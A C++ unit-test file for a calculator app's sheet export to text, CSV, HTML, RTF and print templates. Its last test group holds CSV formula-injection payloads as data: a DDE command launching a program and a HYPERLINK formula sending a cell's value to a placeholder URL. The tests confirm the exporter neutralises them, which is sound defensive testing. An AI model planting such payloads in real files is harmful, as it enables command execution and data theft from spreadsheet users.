/*
 * Tests the export of calculated sheets to plain text, CSV, HTML and RTF, the printed rows and
 * print page, and the shipped print template. The SheetExport fixture loads a document from its
 * file text, calculates every sheet into `sheets`, and builds an export job holding pointers into
 * that vector. Each test then passes the job and `settings` to one exporter and checks the text it
 * returns. SetUp resets the global regional settings first, because the CSV locale cases change
 * separators and the date format on that same global `AppOptions`.
 */
#include "core/output/export_file.h"
#include "core/output/print_page.h"
#include "core/output/sheet_export.h"
#include "support_binding.h"
#include "support_files.h"

#include <QRegularExpression>
#include <QTemporaryDir>

namespace {

// Documents calculated as the window calculates them, with the units and
// currencies of the library.
class SheetExport : public BindingTest {
protected:
    // The numbers are written as a new user's settings write them, whatever
    // an earlier test left.
    void SetUp() override {
        BindingTest::SetUp();
        // CsvLocales writes the decimal and thousands separators and the date format into this
        // global; without the reset, the digits other tests expect would depend on which tests ran
        // before them.
        AppOptions.RegionalSettings = TAppOptions{}.RegionalSettings;
    }
    // Loads a document from its file text and calculates every sheet.
    void load(const char* text) {
        doc.loadFromBytes(QByteArray(text));
        // Each load replaces `sheets`, so any job built before it points into the old vector and
        // must be built again.
        sheets = CalculateOutputSheets(doc);
    }
    // Makes a job over every calculated sheet, hidden ones included; `multiSheet` is decided apart
    // from `allSheets`, so a hidden sheet can be written without making the export multi-sheet.
    TVExportJob allSheets() {
        TVExportJob job;
        for (const TVOutputSheet& sheet : sheets)
            job.sheets.push_back(&sheet);
        job.allSheets = true;
        job.multiSheet = isMultiSheet(job.sheets);
        job.title = QStringLiteral("out");
        return job;
    }
    QString html(const TVExportJob& job) { return QString::fromUtf8(ExportHtml(job, settings)); }
    // The printed row of each line of the first sheet.
    QStringList printedRows() {
        // `false` is passed through to PrintRows unchanged; splitting on CR LF gives one entry per
        // printed line, and rows[i] is the i-th line of the sheet.
        return PrintRows({&sheets[0]}, false, settings).split(QStringLiteral("\r\n"));
    }

    std::vector<TVOutputSheet> sheets;
    TVOutputSettings settings;
};

TEST_F(SheetExport, TxtStartsEveryResultInOneColumn) {
    // "b = a * 10" is 10 characters long and "a = 2" is 5, so the shorter line is padded and both
    // put " = " at index 10; the results are 2 and 2 * 10 = 20, written with two decimals under
    // default settings.
    load("[A]\na = 2\nb = a * 10\n");
    TVExportJob job = allSheets();
    // With `allSheets` false no sheet name heads the text; compare the "Shown\t" heading that
    // ExportAllWrites... expects when it is true.
    job.allSheets = false;
    const QStringList txt = QString::fromUtf8(ExportTxt(job, settings)).split("\r\n");
    // The trailing CR LF leaves an empty last piece, so two lines split into three.
    ASSERT_EQ(txt.size(), 3); // two lines, each ended by CR LF
    EXPECT_TRUE(txt[0].startsWith("a = 2      = ")) << txt[0].toStdString();
    EXPECT_TRUE(txt[1].startsWith("b = a * 10 = ")) << txt[1].toStdString();
    EXPECT_EQ(txt[0].lastIndexOf(" = "), txt[1].lastIndexOf(" = ")) << "results share a column";
    EXPECT_EQ(txt[0].trimmed().section(' ', -1), "2.00");
    EXPECT_EQ(txt[1].trimmed().section(' ', -1), "20.00");
}

// A CSV file as a spreadsheet of the user's locale reads it: the number of
// each result in a cell of its own, its unit in the next.
struct CsvLocaleCase {
    const char* name;
    QChar decimal;
    QChar thousands;
    // The expected records of CsvRecords, one string per line, without line ends; ExportCsv must
    // give the same records joined by CR LF.
    QStringList records;
};

class CsvLocales : public SheetExport, public ::testing::WithParamInterface<CsvLocaleCase> {};

TEST_P(CsvLocales, NumbersUnitsDatesAndTextsHaveCellsOfTheirOwn) {
    const CsvLocaleCase& c = GetParam();
    // The field delimiter follows the decimal separator: with '.' the cells are split by ',', with
    // ',' by ';'.
    AppOptions.RegionalSettings.DecimalSeparator = c.decimal;
    AppOptions.RegionalSettings.ThousandSeparator = c.thousands;
    AppOptions.RegionalSettings.ShortDateFormat = QStringLiteral("dd.MM.yyyy");
    // rent is 2469 / 2 = 1234.5 and Food is 320 + 91 / 2 = 365.5, so subtotal is 1234.5 + 365.5 =
    // 1600; the empty line, the date, the percentage, the undefined name, the quoted text and 1 /
    // 3 each test one kind of cell.
    load("[A]\n# Costs\nrent = 2469 / 2 EUR\nFood: 320 + 91 / 2 EUR\nsubtotal\n\n"
         "start = date(\"2024-02-29\")\nTip: 15%\n2 - 5\nnope + 1\nsay, \"hi\": 'a;b'\n1 / 3\n");
    // The `settings` member was made when the fixture was constructed, before these assignments,
    // so it is rebuilt from the changed options, keeping its skin.
    settings = TVOutputSettings::fromOptions(settings.skin);
    TVExportJob job = allSheets();
    job.allSheets = false;
    EXPECT_EQ(CsvRecords(job, settings), c.records);
    const QByteArray file = ExportCsv(job, settings);
    // The file is three bytes of prefix followed by the same records as CsvRecords, each ended by
    // CR LF.
    EXPECT_TRUE(file.startsWith("\xEF\xBB\xBF"));
    EXPECT_EQ(QString::fromUtf8(file.mid(3)), c.records.join("\r\n") + "\r\n");
}

// Numbers carry no thousands separator (1234.5, not 1,234.5), whole results lose their decimals
// (1600), units get their own third cell, and the date is written as 2024-02-29 despite the
// dd.MM.yyyy short format. A cell is quoted with doubled inner quotes when it holds quotes or the
// delimiter, so "a;b" is quoted only in the semicolon case.
INSTANTIATE_TEST_SUITE_P(
    Export, CsvLocales,
    ::testing::Values(
        CsvLocaleCase{"DecimalPoint",
                      QChar('.'),
                      QChar(','),
                      {"# Costs,,", "rent = 2469 / 2 EUR,1234.5,EUR",
                       "Food: 320 + 91 / 2 EUR,365.5,EUR", "subtotal,1600,EUR", ",,",
                       "\"start = date(\"\"2024-02-29\"\")\",2024-02-29,", "Tip: 15%,15%,",
                       "2 - 5,-3,", "nope + 1,!DEF: nope,", "\"say, \"\"hi\"\": 'a;b'\",a;b,",
                       "1 / 3,0.333333333333333,"}},
        CsvLocaleCase{"DecimalComma",
                      QChar(','),
                      QChar('.'),
                      {"# Costs;;", "rent = 2469 / 2 EUR;1234,5;EUR",
                       "Food: 320 + 91 / 2 EUR;365,5;EUR", "subtotal;1600;EUR", ";;",
                       "\"start = date(\"\"2024-02-29\"\")\";2024-02-29;", "Tip: 15%;15%;",
                       "2 - 5;-3;", "nope + 1;!DEF: nope;", "\"say, \"\"hi\"\": 'a;b'\";\"a;b\";",
                       "1 / 3;0,333333333333333;"}}),
    [](const auto& info) { return std::string(info.param.name); });

// The Hidden sheet is still written. Each sheet is headed by its name and an empty record, with an
// empty record between sheets, and a name beginning with '=' gets an apostrophe so a spreadsheet
// keeps it as text.
TEST_F(SheetExport, CsvOfAllSheetsPutsEachUnderItsName) {
    load("[~]\nsheet2.hidden=1\n\n[Shown]\nx = 1\n\n[=Hidden]\ny = 2 kg\n");
    EXPECT_EQ(
        CsvRecords(allSheets(), settings),
        QStringList({"Shown,,", ",,", "x = 1,1,", ",,", "'=Hidden,,", ",,", "y = 2 kg,2,kg"}));
}

TEST_F(SheetExport, ExportAllWritesAHiddenSheetWithoutMakingTheExportMultiSheet) {
    load("[~]\nsheet2.hidden=1\n\n[Shown]\nx = 1\n\n[Hidden]\ny = 2\n");
    const TVExportJob job = allSheets();
    // Only one of the two sheets is visible, so isMultiSheet gives false even though the job holds
    // both.
    EXPECT_FALSE(job.multiSheet);
    const QString page = html(job);
    // Sheet title rows are recognised by their bold style; without multi-sheet the page has none,
    // yet it still holds the rows of both sheets.
    EXPECT_FALSE(page.contains("font-weight:600")) << "no sheet title rows";
    EXPECT_TRUE(page.contains(">x </span>"));
    EXPECT_TRUE(page.contains(">y </span>"));
    // Text files put every sheet under its name.
    const QString txt = QString::fromUtf8(ExportTxt(job, settings));
    // Each sheet name is followed by a tab and an empty line before its first line, and sheets are
    // separated by an empty line.
    EXPECT_TRUE(txt.startsWith("Shown\t\r\n\r\nx = 1"));
    EXPECT_TRUE(txt.contains("\r\n\r\nHidden\t\r\n\r\ny = 2"));

    // Two visible sheets are multi-sheet: a title row each, a spacer between.
    sheets[1].hidden = false;
    const QString titled = html(allSheets());
    EXPECT_EQ(titled.count("font-weight:600"), 2);
    // A title row is followed by a spacer row spanning the three columns.
    EXPECT_TRUE(titled.contains(">Hidden</td></tr><tr><td colspan=\"3\">&nbsp;</td></tr>"));
}

TEST_F(SheetExport, HtmlEscapesTheDocumentAndDrawsSeparatorsAndEmptyLines) {
    load("[A&<B>]\n1 < 2\n\n\xE2\x95\x90\xE2\x95\x90\xE2\x95\x90\n\xE2\x80\x94\xE2\x80\x94\n"
         "'say \"<b>hi</b>\"'\n");
    // The sheet is copied before allSheets takes pointers, so the job holds two visible sheets, is
    // multi-sheet, and prints the escaped sheet name in a title row.
    sheets.push_back(sheets[0]);
    TVExportJob job = allSheets();
    job.title = QStringLiteral("a<b>\"c\"");
    const QString page = html(job);
    EXPECT_TRUE(page.contains("<title>a&lt;b&gt;&quot;c&quot;</title>"));
    EXPECT_TRUE(page.contains(">A&amp;&lt;B&gt;</td>"));
    EXPECT_TRUE(page.contains("&lt;</span>"));
    // Every tag in the sheet name, the lines and the quoted text is escaped, so no raw "<b>" may
    // appear anywhere in the page.
    EXPECT_FALSE(page.contains("<b>"));
    EXPECT_TRUE(page.contains("<tr><td colspan=\"3\">&nbsp;</td></tr>"));
    // Both separator blocks draw their borders in the skin's group colour, written as a web
    // colour.
    const QString group = colorToWebColor(settings.skin.group);
    // The block with two borders: a 0.2em spacer with a bottom border, a 2px row with a second
    // border, then a plain 0.2em spacer.
    EXPECT_TRUE(page.contains("<tr><tr><td colspan=\"3\" style=\"height:0.2em;border-bottom:1px "
                              "solid " +
                              group +
                              "\"></td></tr><tr><td colspan=\"3\" style=\"height:2px;padding-top:"
                              "0; padding-bottom:0; border-bottom:1px solid " +
                              group +
                              "\"></td></tr><tr><td colspan=\"3\" style=\"height:0.2em;\">"
                              "</td></tr></tr>"));
    // The block with one border: a bordered 0.2em spacer, then a plain one.
    EXPECT_TRUE(page.contains("<tr><tr><td colspan=\"3\" style=\"height:0.2em;border-bottom:1px "
                              "solid " +
                              group +
                              "\"></td></tr><tr><td colspan=\"3\" style=\"height:0.2em;\"></td>"
                              "</tr></tr>"));
}

TEST_F(SheetExport, FormatFollowsTheExtension) {
    // The extension is matched without regard to case ("a.PDF", "a.Txt"); an unknown extension or
    // none at all gives CSV.
    const std::pair<const char*, TExportFormat> cases[] = {
        {"a.html", TExportFormat::Html}, {"a.PDF", TExportFormat::Pdf},
        {"a.rtf", TExportFormat::Rtf},   {"a.Txt", TExportFormat::Txt},
        {"a.xlsx", TExportFormat::Xlsx}, {"a.csv", TExportFormat::Csv},
        {"a.dat", TExportFormat::Csv},   {"noextension", TExportFormat::Csv}};
    for (const auto& [name, format] : cases)
        EXPECT_EQ(ExportFormatOf(name), format) << name;
}

TEST_F(SheetExport, RtfOfAllSheetsIsOneDocumentWithOneGeneratorGroup) {
    load("[One]\na = 1 // {note}\n\n[Two]\nb = 2\n\xC3\xA9t\xC3\xA9 = 3\n");
    // The RTF is read as Latin-1 because its text is kept to ASCII, with other characters written
    // as escapes.
    const QString rtf = QString::fromLatin1(ExportRtf(allSheets(), settings));
    EXPECT_TRUE(rtf.startsWith("{\\rtf1"));
    EXPECT_TRUE(rtf.endsWith("}"));
    // Two sheets still give one document, with a single generator group and a single colour table
    // rather than one per sheet.
    EXPECT_EQ(rtf.count("{\\*\\generator"), 1);
    EXPECT_EQ(rtf.count("{\\colortbl"), 1);
    // Structural braces must balance; escaped braces from the text are subtracted from both counts
    // so they don't take part in the check.
    EXPECT_EQ(rtf.count('{') - rtf.count("\\{"), rtf.count('}') - rtf.count("\\}"));
    EXPECT_TRUE(rtf.contains("\\{note\\}"));
    EXPECT_TRUE(rtf.contains("\\u233?t\\u233?"));
    EXPECT_LT(rtf.indexOf("\\{note\\}"), rtf.indexOf("\\u233?t")) << "the sheets in order";
    EXPECT_TRUE(rtf.contains("\\i ")); // the comment
}

TEST_F(SheetExport, PrintShowsDeclaredNamesTitlesAndTotalsByTheirClasses) {
    load("[A]\nrent = 500\nRent: 500 + 20\ntotal\nsubtotal // part\naccounts = 3\n");
    const QStringList rows = printedRows();
    // A declared name is printed with a variable span and a trailing space; the line "Rent: 500 +
    // 20" prints as the title "Rent" without its colon, with 520.00 as its result.
    EXPECT_EQ(rows[0], "<tr><td class=\"row\"><span class=\"variable\">rent </span></td>"
                       "<td class=\"result align-right\">500.00</td></tr>")
        << rows[0].toStdString();
    EXPECT_EQ(rows[1], "<tr><td class=\"row\"><span class=\"row-title\">Rent</span></td>"
                       "<td class=\"result align-right\">520.00</td></tr>")
        << rows[1].toStdString();
    // The total keyword prints as "TOTAL" with the sum of the results above it: 500 + 520 = 1020.
    EXPECT_EQ(rows[2], "<tr><td class=\"row row-total\"><span class=\"total\">TOTAL</span></td>"
                       "<td class=\"result align-right row-total total\">1020.00</td></tr>")
        << rows[2].toStdString();
    EXPECT_TRUE(rows[3].startsWith("<tr><td class=\"row row-subtotal\"><span "
                                   "class=\"subtotal\">Subtotal </span></td>"))
        << rows[3].toStdString();
    EXPECT_FALSE(rows[3].contains("part")) << "a trailing comment is not printed";
    // "accounts" starts like a total keyword but is an ordinary name, so it keeps a variable span.
    EXPECT_TRUE(rows[4].contains(">accounts </span>")) << "a name is no total keyword";
}

// The first four rows (a command, a cfg setting, a comment and a function declaration) print as
// blank rows. The empty line prints as a non-breaking space, the first heading as a group, the
// second heading as group info, and a title with no expression as a row without a result.
TEST_F(SheetExport, PrintLeavesCommandsSettingsCommentsAndDeclaredFunctionsBlank) {
    load("[A]\nuse finance\ncfg.ref-date=2024-01-01\n// note\narea(a, b) = a * b\n\n"
         "# Costs\n# monthly\nNotes:\n");
    const QStringList rows = printedRows();
    const QString blank = "<tr><td colspan=\"2\" class=\"blank\"></td></tr>";
    for (int i = 0; i < 4; ++i)
        EXPECT_EQ(rows[i], blank) << i << ": " << rows[i].toStdString();
    EXPECT_EQ(rows[4], "<tr><td colspan=\"2\" class=\"empty\">&nbsp;</td></tr>");
    EXPECT_EQ(rows[5], "<tr><td colspan=\"2\" class=\"row-group\"><span class=\"group\">Costs"
                       "</span></td></tr>");
    EXPECT_TRUE(rows[6].startsWith("<tr><td colspan=\"2\" class=\"row-group-info\">"));
    EXPECT_TRUE(rows[7].startsWith("<tr><td colspan=\"2\" class=\"row-no-result\">"));
}

TEST_F(SheetExport, PrintTemplateFallsBackToLightAndFillsItsPlaceholders) {
    QTemporaryDir skins;
    const QString folder = skins.path() + "/";
    writeTestFile(folder + "Light.html", "<html lang=\"{lang}\"><title>{title}</title>"
                                         "<table>{content}</table>{title}</html>");
    // With no "Missing.html" in the folder, the Light template is read instead.
    const QString light = ReadPrintTemplate(folder, "Missing");
    EXPECT_TRUE(light.startsWith("<html"));
    writeTestFile(folder + "Dark.html", "dark {content}");
    EXPECT_EQ(ReadPrintTemplate(folder, "Dark"), "dark {content}");
    // A folder with neither the named template nor Light gives an empty string.
    EXPECT_TRUE(ReadPrintTemplate(folder + "none/", "Dark").isEmpty());

    settings.langCode = "cs";
    // {lang} comes from `settings.langCode`, and the escaped title replaces every {title}.
    // Placeholders are filled in a single pass, so the "{content}" inside the title and the
    // "{title}" inside the content are left as literal text.
    const QString page =
        PrintPage(light, "a<b {content}", "<tr>{title}</tr>", settings, TPrintColors{});
    EXPECT_EQ(page, "<html lang=\"cs\"><title>a&lt;b {content}</title><table><tr>{title}</tr>"
                    "</table>a&lt;b {content}</html>");
    // An empty template gives the content alone.
    EXPECT_EQ(PrintPage(QString(), "t", "<tr></tr>", settings, TPrintColors{}), "<tr></tr>");
}

} // namespace

namespace {

// The shipped print template has the placeholders, styles every class the
// page writes, and takes every colour it uses from the skin's properties.
TEST(PrintTemplates, ShippedTemplateStylesEveryClassInTheSkinsColours) {
    const char* const classes[] = {"sheet-before",
                                   "sheet",
                                   "sheet-after",
                                   "empty",
                                   "blank",
                                   "underline",
                                   "underline-after",
                                   "underline-double-before",
                                   "underline-double",
                                   "underline-double-after",
                                   "row",
                                   "row-total",
                                   "row-subtotal",
                                   "row-group",
                                   "row-group-info",
                                   "row-no-result",
                                   "result",
                                   "align-right",
                                   "align-left",
                                   "number",
                                   "sheet-title",
                                   "group-info",
                                   "comment",
                                   "command",
                                   "config",
                                   "operator",
                                   "row-title",
                                   "variable",
                                   "function",
                                   "unit",
                                   "operator-2",
                                   "text-normal",
                                   "error",
                                   "value",
                                   "group",
                                   "text-bold",
                                   "total",
                                   "subtotal"};
    // VEXAL_SOURCE_DIR is supplied by the build, so the test reads the template shipped in the
    // source tree, not a copy.
    const QString skins = QStringLiteral(VEXAL_SOURCE_DIR "/data/skins/");
    const QString page = QString::fromUtf8(readTestFile(skins + "Light.html"));
    ASSERT_FALSE(page.isEmpty());
    for (const char* placeholder : {"{lang}", "{title}", "{colors}", "{content}"})
        EXPECT_TRUE(page.contains(placeholder)) << placeholder;
    for (const char* cls : classes)
        EXPECT_TRUE(page.contains(QRegularExpression(
            QStringLiteral("\\.%1[\\s,{.]").arg(QRegularExpression::escape(cls)))))
            << "." << cls;
    // Any 3- to 6-digit hex colour in the template would bypass the skin, so none may appear.
    EXPECT_FALSE(page.contains(QRegularExpression("#[0-9A-Fa-f]{3,6}\\b")))
        << "no colour of its own";
    // The properties written for the default print colours; every var(--name) the template uses
    // must be defined there as "--name: ".
    const QString properties = pageColorProperties(TPrintColors{});
    QRegularExpressionMatchIterator used =
        QRegularExpression("var\\((--[a-z0-9-]+)\\)").globalMatch(page);
    // At least one var() must be found, so the loop below cannot pass because it has nothing to
    // check.
    ASSERT_TRUE(used.hasNext());
    while (used.hasNext()) {
        const QString name = used.next().captured(1);
        EXPECT_TRUE(properties.contains(name + ": ")) << name.toStdString();
    }
}

// Cells a spreadsheet would run as formulas stay text in CSV files; plain
// numbers, signed ones too, stay numbers. These lines come without rows, as
// a sheet shown as plain text has them: the results are written as shown.
struct CsvCellCase {
    const char* name;
    const char* line;
    const char* written;
};

class CsvCells : public ::testing::TestWithParam<CsvCellCase> {};

TEST_P(CsvCells, FormulasStayText) {
    const CsvCellCase& c = GetParam();
    // The sheet has one line and no rows; the line is split at the tab into the expression and its
    // shown "= result", and the result is written as shown.
    const TVOutputSheet sheet{"A", false, {QString::fromUtf8(c.line)}, {}, {}};
    TVExportJob job;
    job.sheets = {&sheet};
    // Default settings are used, so the delimiter is ','.
    EXPECT_EQ(CsvRecords(job, TVOutputSettings()), QStringList(QString::fromUtf8(c.written)));
}

// An expression that starts with '=', '@', '+' or '-', or with blanks then '=', gets an
// apostrophe, while a signed plain number such as "+3" stays as it is. A numeric result keeps its
// sign with its padding trimmed ("-3.00"), but a result with a unit is text and gets an
// apostrophe. A line without a tab fills two empty cells.
INSTANTIATE_TEST_SUITE_P(
    Export, CsvCells,
    ::testing::Values(CsvCellCase{"hyperlink", "=HYPERLINK(\"http://x/?\"&B1)\t= 1",
                                  "\"'=HYPERLINK(\"\"http://x/?\"\"&B1)\",1,"},
                      CsvCellCase{"command", "=cmd|' /C calc'!A0\t= !ERR: Syntax error",
                                  "'=cmd|' /C calc'!A0,!ERR: Syntax error,"},
                      CsvCellCase{"at", "@SUM(B1)\t= 2", "'@SUM(B1),2,"},
                      CsvCellCase{"plusSum", "+1+1\t= 2.00", "'+1+1,2.00,"},
                      CsvCellCase{"minusSum", "-2+3\t= 1.00", "'-2+3,1.00,"},
                      CsvCellCase{"blanksFirst", "  =1+1\t= 2", "'  =1+1,2,"},
                      CsvCellCase{"negativeResult", "2 - 5\t=    -3.00    ", "2 - 5,-3.00,"},
                      CsvCellCase{"signedNumber", "+3\t= 3.00", "+3,3.00,"},
                      CsvCellCase{"textResult", "x\t= -3.00 EUR", "x,'-3.00 EUR,"},
                      CsvCellCase{"textOnly", "Groceries", "Groceries,,"}),
    [](const auto& info) { return std::string(info.param.name); });

} // namespace
